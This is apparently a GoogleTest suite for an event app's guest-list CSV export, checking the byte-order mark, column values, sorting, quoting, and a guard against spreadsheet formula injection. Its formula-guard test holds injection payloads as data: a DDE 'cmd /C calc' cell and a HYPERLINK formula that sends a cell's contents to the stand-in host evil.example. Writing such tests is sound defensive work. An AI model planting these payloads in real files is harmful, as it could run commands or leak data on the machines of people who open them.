/*
 * Tests the GuestCSV export of an event's guest list. The text is a byte-order mark, a
 * twelve-column header, then one CR LF-ended row per guest, sorted by name. The lines helper
 * strips the mark and splits the rows, so tests can compare whole rows. Other cases set what the
 * Table, Child and Arrived columns show and when quote() wraps a field in double quotes. They also
 * cover how formulaGuarded() puts an apostrophe before cells a spreadsheet would run. The combined
 * row shows that exportText guards a cell before quoting it.
 */
#include "exchange/guest_csv_export.h"
#include "exchange/qt_printers.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

using namespace tovelin;
using namespace tovelin::GuestCSV;
using ::testing::ElementsAre;

namespace {

const QString kHeader =
    u"Name,Group,Meal,Note,Table,Seat,RSVP,Side,Dietary,Child,Contact,Arrived"_qs;

// The lines of an export after its byte-order mark, without the CR LF ends.
QStringList lines(const QString& text)
{
    // sliced(1) drops the single U+FEFF. Splitting only on CR LF keeps a bare "\n" inside a quoted
    // field within its row. The final CR LF leaves an empty last string, which removeLast takes
    // off.
    QStringList out = text.sliced(1).split(u"\r\n"_qs);
    out.removeLast();
    return out;
}

Guest guest(const QString& name)
{
    Guest g;
    g.name = name;
    return g;
}

SeatTable table(const QString& name)
{
    SeatTable t;
    t.name = name;
    return t;
}

TEST(Export, AnEventWithoutGuestsIsTheHeaderAlone)
{
    const QString text = exportText(Event{});
    EXPECT_EQ(text, QChar(0xFEFF) + kHeader + u"\r\n"_qs);
    // The second check makes sure the mark goes out as the three UTF-8 bytes EF BB BF.
    EXPECT_EQ(text.toUtf8(), QByteArray("\xEF\xBB\xBF") + kHeader.toUtf8() + "\r\n");
}

TEST(Export, WritesTwelveFieldsPerGuest)
{
    Event e;
    e.tables = {table(u"Rose"_qs)};
    Guest g = guest(u"Ada Lovelace"_qs);
    g.group = u"Family"_qs;
    g.meal = u"Fish"_qs;
    g.note = u"Late"_qs;
    g.tableID = e.tables[0].id;
    g.seat = 3;
    g.rsvp = Reply::Kind::yes;
    g.side = u"Bride"_qs;
    g.dietary = u"Vegan"_qs;
    g.child = true;
    g.contact = u"ada@example.org"_qs;
    g.arrived = true;
    // Bo has only a name, so his Table column reads "Not seated" and every other column is empty.
    // A false child or arrived flag writes nothing.
    e.guests = {g, guest(u"Bo"_qs)};

    EXPECT_THAT(lines(exportText(e)),
                ElementsAre(kHeader,
                            u"Ada Lovelace,Family,Fish,Late,Rose,3,yes,Bride,Vegan,Child,"
                            u"ada@example.org,Yes"_qs,
                            u"Bo,,,,Not seated,,,,,,,"_qs));
}

TEST(Export, TableColumnSaysWhereTheGuestIs)
{
    Event e;
    e.tables = {table(u"First"_qs), table(u"Second"_qs)};
    // A plan read from disk may repeat an id; the first table is the one
    // every seating rule finds.
    e.tables[1].id = e.tables[0].id;

    // A declined guest with a table shows "Not coming" in the Table column but still keeps seat 2.
    Guest declined = guest(u"A declined"_qs);
    declined.rsvp = Reply::Kind::no;
    declined.tableID = e.tables[0].id;
    declined.seat = 2;
    Guest maybe = guest(u"B maybe"_qs);
    maybe.rsvp = Reply::Kind::maybe;
    maybe.tableID = e.tables[0].id;
    maybe.seat = 4;
    // The orphan's table id matches no table, so the row says "Not seated" yet still writes seat
    // 5.
    Guest orphan = guest(u"C orphan"_qs);
    orphan.tableID = QUuid::createUuid();
    orphan.seat = 5;
    Guest unseated = guest(u"D unseated"_qs);
    // The RSVP column keeps the text "No" as read, while Reply::Kind::no writes "no".
    unseated.rsvp = Reply::fromText(u"No"_qs);

    // The guests are given in reverse order, and their A to D prefixes sort them back.
    e.guests = {unseated, orphan, maybe, declined};
    EXPECT_THAT(lines(exportText(e)), ElementsAre(kHeader, u"A declined,,,,Not coming,2,no,,,,,"_qs,
                                                  u"B maybe,,,,First,4,maybe,,,,,"_qs,
                                                  u"C orphan,,,,Not seated,5,,,,,,"_qs,
                                                  u"D unseated,,,,Not seated,,No,,,,,"_qs));
}

TEST(Export, SortsByNameIgnoringCaseWithDigitsAsCharacters)
{
    Event e;
    // The three bobs are equal if case is ignored, so they keep their input order, told apart by
    // their notes. "Guest 10" comes before "guest 2" because digits compare one at a time ('1' <
    // '2'). Émile lands between the b's and the g's.
    for (const char* name : {"guest 2", "bob", "Guest 10", "Bob", "Émile", "ada", "BOB"})
        e.guests.append(guest(QString::fromUtf8(name)));
    e.guests[1].note = u"first bob"_qs;
    e.guests[6].note = u"third bob"_qs;

    QStringList names;
    const QStringList all = lines(exportText(e));
    for (qsizetype i = 1; i < all.size(); ++i)
        names.append(all[i].section(u',', 0, 0) + u'/' + all[i].section(u',', 3, 3));
    EXPECT_THAT(names, ElementsAre("ada/", "bob/first bob", "Bob/", "BOB/third bob", "Émile/",
                                   "Guest 10/", "guest 2/"));
}

TEST(Export, QuotesFieldsThatHoldSeparatorsQuotesOrLineBreaks)
{
    Event e;
    Guest g = guest(u"Say \"Hi\""_qs);
    g.note = u"one\ntwo"_qs;
    g.meal = u"fish; chips"_qs;
    g.group = u" spaced "_qs;
    e.guests = {g};
    // " spaced " stays bare because spaces alone do not call for quotes. The semicolon, the inner
    // quotes (doubled) and the line feed do.
    EXPECT_EQ(lines(exportText(e)).at(1),
              u"\"Say \"\"Hi\"\"\", spaced ,\"fish; chips\",\"one\ntwo\",Not seated,,,,,,,"_qs);
}

struct QuoteCase
{
    QString field;
    QString quoted;
};

void PrintTo(const QuoteCase& c, std::ostream* os)
{
    *os << c.field.toStdString();
}

class Quote : public ::testing::TestWithParam<QuoteCase>
{
};

TEST_P(Quote, QuotesOnlyWhatNeedsIt)
{
    EXPECT_EQ(quote(GetParam().field), GetParam().quoted);
}

// Empty, plain, spaced, no-break space and apostrophe stay bare. Comma, semicolon, tab, a double
// quote and every line-break character (CR, LF, VT, FF, NEL, LS, PS) force quotes. Inner quotes
// are doubled, so two quotes become six characters.
INSTANTIATE_TEST_SUITE_P(
    Cases, Quote,
    ::testing::Values(
        QuoteCase{u""_qs, u""_qs}, QuoteCase{u"plain"_qs, u"plain"_qs},
        QuoteCase{u"  spaced  "_qs, u"  spaced  "_qs}, QuoteCase{u"a,b"_qs, u"\"a,b\""_qs},
        QuoteCase{u"a;b"_qs, u"\"a;b\""_qs}, QuoteCase{u"a\tb"_qs, u"\"a\tb\""_qs},
        QuoteCase{u"\"\""_qs, u"\"\"\"\"\"\""_qs}, QuoteCase{u"5'10\""_qs, u"\"5'10\"\"\""_qs},
        QuoteCase{u"a\nb"_qs, u"\"a\nb\""_qs}, QuoteCase{u"a\rb"_qs, u"\"a\rb\""_qs},
        QuoteCase{u"a\r\nb"_qs, u"\"a\r\nb\""_qs}, QuoteCase{u"a\u000Bb"_qs, u"\"a\u000Bb\""_qs},
        QuoteCase{u"a\u000Cb"_qs, u"\"a\u000Cb\""_qs},
        QuoteCase{u"a\u0085b"_qs, u"\"a\u0085b\""_qs},
        QuoteCase{u"a\u2028b"_qs, u"\"a\u2028b\""_qs},
        QuoteCase{u"a\u2029b"_qs, u"\"a\u2029b\""_qs},
        QuoteCase{u"a\u00A0b'c"_qs, u"a\u00A0b'c"_qs}));

// A cell that a spreadsheet would run as a formula goes out behind an
// apostrophe, in whichever column it stands; quoting comes on top.
TEST(Export, GuardsEveryCellThatLooksLikeAFormula)
{
    Event e;
    SeatTable t;
    t.name = u"=cmd|' /C calc'!A0"_qs;
    e.tables = {t};
    Guest g = guest(u"=HYPERLINK(\"http://evil.example/?\"&A1;\"Click\")"_qs);
    g.tableID = t.id;
    g.group = u"+44 20 7946 0000"_qs;
    g.meal = u"-2+3"_qs;
    g.note = u"@SUM(A1)"_qs;
    g.side = u"\tindented"_qs;
    g.dietary = u"\rlate"_qs;
    g.contact = u"'=already guarded"_qs;
    e.guests = {g};
    // The name is guarded first, then quoted for its quotes and semicolon, so the apostrophe sits
    // inside the quotes. The table name is guarded in the Table column too. The tab and CR cells
    // are quoted after guarding. Seat, RSVP, Child and Arrived stay empty.
    EXPECT_EQ(lines(exportText(e)).at(1),
              u"\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1;\"\"Click\"\")\",'+44 20 7946 0000,"
              "'-2+3,'@SUM(A1),'=cmd|' /C calc'!A0,,,\"'\tindented\",\"'\rlate\",,''=already "
              "guarded,"_qs);
}

struct GuardCase
{
    QString field;
    QString written;
};

void PrintTo(const GuardCase& c, std::ostream* os)
{
    *os << c.field.toStdString();
}

class FormulaGuard : public ::testing::TestWithParam<GuardCase>
{
};

TEST_P(FormulaGuard, PutsOneApostropheBeforeAFormulaAndNothingElse)
{
    EXPECT_EQ(formulaGuarded(GetParam().field), GetParam().written);
}

// A leading =, +, -, @, tab, CR or LF triggers the guard, even a lone "-". Leading apostrophes are
// looked past: "'" and "'quoted'" stay as they are because no trigger follows them.
INSTANTIATE_TEST_SUITE_P(
    Cases, FormulaGuard,
    ::testing::Values(GuardCase{u""_qs, u""_qs}, GuardCase{u"Ann"_qs, u"Ann"_qs},
                      GuardCase{u"=1+1"_qs, u"'=1+1"_qs}, GuardCase{u"+1"_qs, u"'+1"_qs},
                      GuardCase{u"-"_qs, u"'-"_qs}, GuardCase{u"@x"_qs, u"'@x"_qs},
                      GuardCase{u"\tx"_qs, u"'\tx"_qs}, GuardCase{u"\rx"_qs, u"'\rx"_qs},
                      GuardCase{u"\nx"_qs, u"'\nx"_qs},
                      // Inside or after other text, or behind a space, nothing runs.
                      GuardCase{u"a=b"_qs, u"a=b"_qs}, GuardCase{u" =b"_qs, u" =b"_qs},
                      GuardCase{u"O'Brien"_qs, u"O'Brien"_qs}, GuardCase{u"'"_qs, u"'"_qs},
                      GuardCase{u"'quoted'"_qs, u"'quoted'"_qs},
                      // Already guarded: one more, which the import takes off again.
                      GuardCase{u"'=x"_qs, u"''=x"_qs}, GuardCase{u"''-1"_qs, u"'''-1"_qs}));

} // namespace
